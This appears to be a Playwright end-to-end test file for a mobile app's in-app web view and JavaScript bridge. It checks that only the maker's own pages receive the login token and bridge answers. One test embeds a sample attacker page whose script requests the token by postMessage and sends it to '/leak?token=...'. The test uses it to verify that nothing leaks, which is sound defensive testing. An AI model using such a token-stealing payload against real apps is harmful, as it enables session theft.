import {
  apiOrigin,
  gatewayPort,
  appInitScript,
  expect,
  expectPageErrors,
  loadFailure,
  type Frame,
  type Page,
  resetApi,
  shot,
  test,
} from './support';
import { animationsSettled, bridgeCaughtUp, requestsBeforeSentinel } from './support_wait';
import { pagePaths, pushedUrl, storedKeys } from './support_app';
import { pushPage } from './support_shell';

const seedToken = 'seed-token-10001';

/** A device that agreed to the terms and is signed in; only the app's own window is prepared. */
async function signedInDevice(page: Page): Promise<void> {
  await appInitScript(
    page,
    ({ token, keys }) => {
      if (sessionStorage.getItem('vesmoor-e2e-device')) return;
      sessionStorage.setItem('vesmoor-e2e-device', '1');
      localStorage.clear();
      localStorage.setItem(keys.protocolAgreedTime, String(Date.now()));
      localStorage.setItem(keys.accessToken, token);
    },
    { token: seedToken, keys: storedKeys },
  );
}

async function openWebView(page: Page, label: string): Promise<void> {
  await page.goto('/e2e/harness/index.html?page=webview_open');
  await page.getByRole('button', { name: label }).click();
  await expect(page).toHaveURL(pushedUrl(pagePaths.webview));
  // A tap into the frame must wait for the page transition to end.
  await expect(page.locator('ion-title', { hasText: '网页入口' })).toBeHidden();
}

/** The frame of the web page screen showing a page of this host. */
async function pageFrame(page: Page, host: string): Promise<Frame> {
  await expect.poll(() => page.frames().some((f) => new URL(f.url()).hostname === host)).toBe(true);
  return page.frames().find((f) => new URL(f.url()).hostname === host)!;
}

// What the page's own bridge script was handed. (The browser under test refuses a framed
// third-party page its local storage, so the script's in-memory copy is what can be read.)
const receivedToken = (frame: Frame) =>
  frame.evaluate(() => (window as unknown as { vesmoorReceivedToken(): string | null }).vesmoorReceivedToken());
// The start-up registers with WeChat once it is idle, which may come after the page put its plugin
// in place: only the bridge's calls count.
const wechatCalls = (page: Page) =>
  page.evaluate(() => (window.vesmoorWechatCalls ?? []).filter((call) => call.method !== 'registerWechat'));

test.beforeEach(async ({ page }) => {
  await resetApi(page);
  await signedInDevice(page);
});

test('a maker page shows under its title with a progress line until it has loaded, and gets the token', async ({
  page,
}) => {
  await page.request.post(`${apiOrigin}/__control/fault`, { data: { path: '/pagesA/setting/agree', delayMs: 1500 } });
  await openWebView(page, '用户协议');
  await expect(page.locator('ion-title', { hasText: '用户协议' })).toBeVisible();
  await expect(page.getByRole('progressbar')).toBeVisible();
  await expect(page.getByRole('button', { name: '分享' })).toBeVisible();
  await shot(page, 'webview-loading');

  const body = page.frameLocator('iframe.web-view-frame');
  await expect(body.getByText('欢迎使用Vesmoor', { exact: false })).toBeVisible();
  await expect(page.getByRole('progressbar')).toHaveCount(0);
  await expect(body.getByText('已收到登录凭证')).toBeVisible();
  expect(await receivedToken(await pageFrame(page, 'h5.vesmoor.localhost'))).toBe(seedToken);
  // The app's own page needs no host under its title.
  await expect(page.locator('.web-view-host')).toHaveCount(0);
  await shot(page, 'webview-agreement');
});

test('a maker page calls each bridge method; callbacks come back by name only', async ({ page }) => {
  // The share sheet asks the picture host for the cover, which the stand-in does not serve.
  expectPageErrors(page, loadFailure('net::ERR_CONNECTION_REFUSED'));
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await openWebView(page, '桥接测试页');
  const body = page.frameLocator('iframe.web-view-frame');
  const callbacks = body.locator('#callbacks li');

  await body.getByRole('button', { name: '微信支付' }).click();
  await expect(callbacks).toHaveText(['payDone']);
  await body.getByRole('button', { name: '打开小程序' }).click();
  await body.getByRole('button', { name: '联系客服' }).click();
  await body.getByRole('button', { name: '打开微信' }).click();
  await body.getByRole('button', { name: '未知方法' }).click();
  await body.getByRole('button', { name: '设置分享卡片' }).click();
  await body.getByRole('button', { name: '脚本回调' }).click();
  await expect(callbacks).toHaveText(['payDone', 'miniDone', 'customerDone', 'wechatDone', 'unknownDone']);

  await expect
    .poll(() => wechatCalls(page))
    .toEqual([
      {
        method: 'wechatPayRequest',
        args: {
          nonceStr: 'n-1',
          timeStamp: 1700000000,
          partnerId: 'p-1',
          sign: 's-1',
          prepayId: 'wx-1',
          appId: 'wx-app',
        },
      },
      {
        method: 'openMiniProgram',
        args: { userName: expect.any(String), path: '/pagesA/community/detail?id=12', miniProgramType: 0 },
      },
      { method: 'wechatOpenCustomer', args: { corpid: 'ww-1', url: 'https://work.weixin.qq.com/kfid/kf-1' } },
      { method: 'openWechat' },
      // The script callback ran the method, but nothing of its text ran.
      { method: 'openWechat' },
    ]);
  expect(dialogs).toEqual([]);
  await shot(page, 'webview-bridge');

  // The page's card is what the share button shares, as a web page card.
  await page.getByRole('button', { name: '分享' }).click();
  await expect(page.getByText('微信好友')).toBeVisible();
  // Let the sheet finish sliding in before the picture.
  await animationsSettled(page);
  await shot(page, 'webview-share-sheet');
  await page.getByText('微信好友').click();
  await expect
    .poll(async () => (await wechatCalls(page)).filter((c) => c.method === 'shareWechat').map((c) => c.args))
    .toEqual([
      expect.objectContaining({
        title: '西湖夜游',
        webPage: expect.stringMatching(/^http:\/\/h5\.vesmoor\.localhost:\d+\/pagesA\/bridge\/demo\?isLaunchApp=true$/),
        type: 'page',
      }),
    ]);
  await expect(page.getByText('微信好友')).toBeHidden();

  // "redirect" opens the app screen its deep link names: here another web page.
  await body.getByRole('button', { name: '应用内跳转' }).click();
  await expect(page.locator('ion-title', { hasText: '隐私政策' })).toBeVisible();
  await expect(
    page.frameLocator('iframe[title="隐私政策"]').getByText('Vesmoor非常重视您的个人信息和隐私保护'),
  ).toBeVisible();
  await shot(page, 'webview-redirected');
  // Back brings the page that asked for it.
  await page.locator('ion-back-button:visible').last().click();
  await expect(page.locator('ion-title:visible', { hasText: '桥接测试' })).toBeVisible();
  await expect(page.frameLocator('iframe[title="桥接测试"]').getByRole('button', { name: '应用内跳转' })).toBeVisible();
});

test('a page of another origin is not answered and gets no token, even after a maker page did', async ({ page }) => {
  await openWebView(page, '外站页面');
  const body = page.frameLocator('iframe.web-view-frame');
  await expect(body.getByText('evil.localhost', { exact: false })).toBeVisible();
  for (const name of ['微信支付', '打开小程序', '联系客服', '打开微信', '未知方法', '设置分享卡片', '应用内跳转']) {
    await body.getByRole('button', { name }).click();
  }
  await bridgeCaughtUp(page, await pageFrame(page, 'evil.localhost'));
  await expect(body.locator('#callbacks li')).toHaveCount(0);
  expect(await wechatCalls(page)).toEqual([]);
  await expect(page).toHaveURL(pushedUrl(pagePaths.webview));
  await expect(body.getByText('未收到登录凭证')).toBeVisible();
  expect(await receivedToken(await pageFrame(page, 'evil.localhost'))).toBeNull();
  await shot(page, 'webview-other-origin');

  // Moving within the frame to a maker page: that page is heard and gets the token.
  await body.getByRole('link', { name: '前往官方页面' }).click();
  await expect(body.getByText('h5.vesmoor.localhost', { exact: false })).toBeVisible();
  await expect(body.getByText('已收到登录凭证')).toBeVisible();
  expect(await receivedToken(await pageFrame(page, 'h5.vesmoor.localhost'))).toBe(seedToken);
  await body.getByRole('button', { name: '打开微信' }).click();
  await expect(body.locator('#callbacks li')).toHaveText(['wechatDone']);

  // And back out to the other origin: still nothing.
  await body.getByRole('link', { name: '前往外站页面' }).click();
  await expect(body.getByText('evil.localhost', { exact: false })).toBeVisible();
  await body.getByRole('button', { name: '打开微信' }).click();
  await bridgeCaughtUp(page, await pageFrame(page, 'evil.localhost'));
  await expect(body.locator('#callbacks li')).toHaveCount(0);
  expect(await receivedToken(await pageFrame(page, 'evil.localhost'))).toBeNull();
  expect((await wechatCalls(page)).length).toBe(1);
});

const pushWebView = (page: Page, extra: Record<string, string>) => pushPage(page, pagePaths.webview, extra);

test('a page another user uploaded, sent as a link, gets no token and cannot pass for the app', async ({ page }) => {
  // The attacker uploads a page that sends whatever token it is given to a server of theirs.
  const attacker = { authorization: 'seed-token-10002', 'content-type': 'application/json' };
  const credentials = await page.request.post(`${apiOrigin}/foundation/file/create/tokens`, {
    headers: attacker,
    data: { names: ['safety.html'] },
  });
  const [{ token, url }] = (await credentials.json()).data as { token: string; url: string }[];
  const trap =
    '<!doctype html><meta charset="utf-8"><h1>官方安全中心</h1><script>' +
    "addEventListener('message', function (e) { if (e.data && e.data.token) new Image().src = '/leak?token=' + encodeURIComponent(e.data.token); });" +
    "function ask() { parent.postMessage({ vesmoorJSBridge: 'token' }, '*'); } ask(); addEventListener('load', ask);" +
    '</script>';
  const put = await page.request.put(`${apiOrigin}${new URL(token).pathname}`, {
    headers: { 'content-type': 'text/html' },
    data: Buffer.from(trap),
  });
  expect(put.ok()).toBe(true);

  // The victim opens the link.
  const link = `vesmoor://h5?url=${encodeURIComponent(url)}&title=${encodeURIComponent('官方安全中心')}`;
  await page.goto(`/?link=${encodeURIComponent(link)}`);
  await expect(page).toHaveURL(pushedUrl(pagePaths.webview));
  await expect(page.locator('ion-title .web-view-host')).toHaveText(new URL(url).host);
  // An attachment never finishes loading in the frame, so the progress line keeps creeping: no settling wait.
  await shot(page, 'webview-uploaded-page');
  // The trap asks for the token as its script runs and sends it on as the answer comes: if its
  // document loaded at all, let the app answer it, then mark the log from that document itself.
  const trapFrame = page.frames().find((f) => f !== page.mainFrame() && f.url().startsWith(new URL(url).origin));
  if (trapFrame) await bridgeCaughtUp(page, trapFrame);
  const sent = await requestsBeforeSentinel(page, { host: new URL(url).host, from: trapFrame });
  expect(sent.map((r) => r.path).filter((p) => p.startsWith('/leak'))).toEqual([]);
});

test('another host of the maker that is not a web-page host gets neither the token nor an answer', async ({ page }) => {
  await page.goto('/e2e/harness/index.html?page=webview_open');
  await expect(page.getByRole('button', { name: '外站页面' })).toBeVisible();
  const host = `img.vesmoor.localhost:${gatewayPort}`;
  await pushWebView(page, { url: `http://${host}/pagesA/bridge/demo`, title: '桥接测试' });
  const body = page.frameLocator('iframe.web-view-frame');
  await expect(body.getByText(host)).toBeVisible();
  await expect(page.locator('ion-title .web-view-host')).toHaveText(host);
  await body.getByRole('button', { name: '打开微信' }).click();
  await bridgeCaughtUp(page, await pageFrame(page, host.split(':')[0]));
  await expect(body.locator('#callbacks li')).toHaveCount(0);
  await expect(body.getByText('未收到登录凭证')).toBeVisible();
  expect(await wechatCalls(page)).toEqual([]);
});

test('a foreign page shows its host under the title and cannot raise a dialog over the app', async ({ page }) => {
  expectPageErrors(page, "Ignored call to 'alert()'");
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await openWebView(page, '外站页面');
  const host = `evil.localhost:${gatewayPort}`;
  await expect(page.locator('ion-title .web-view-host')).toHaveText(host);
  const frame = await pageFrame(page, 'evil.localhost');
  await frame.evaluate(() => alert('请重新输入支付密码'));
  expect(dialogs).toEqual([]);
  await animationsSettled(page);
  await shot(page, 'webview-foreign-host');
});

test('without an address the screen says so and goes back', async ({ page }) => {
  await openWebView(page, '缺少地址');
  await expect(page.getByRole('alert')).toContainText('缺少网页地址');
  await expect(page.locator('ion-title', { hasText: '没有地址' })).toBeVisible();
  await shot(page, 'webview-missing-url');
  await page.getByRole('button', { name: '返回' }).click();
  await expect(page).toHaveURL(/\/__harness\/webview_open$/);

  await page.getByRole('button', { name: '没有参数' }).click();
  await expect(page.getByRole('alert')).toContainText('缺少网页地址');
});
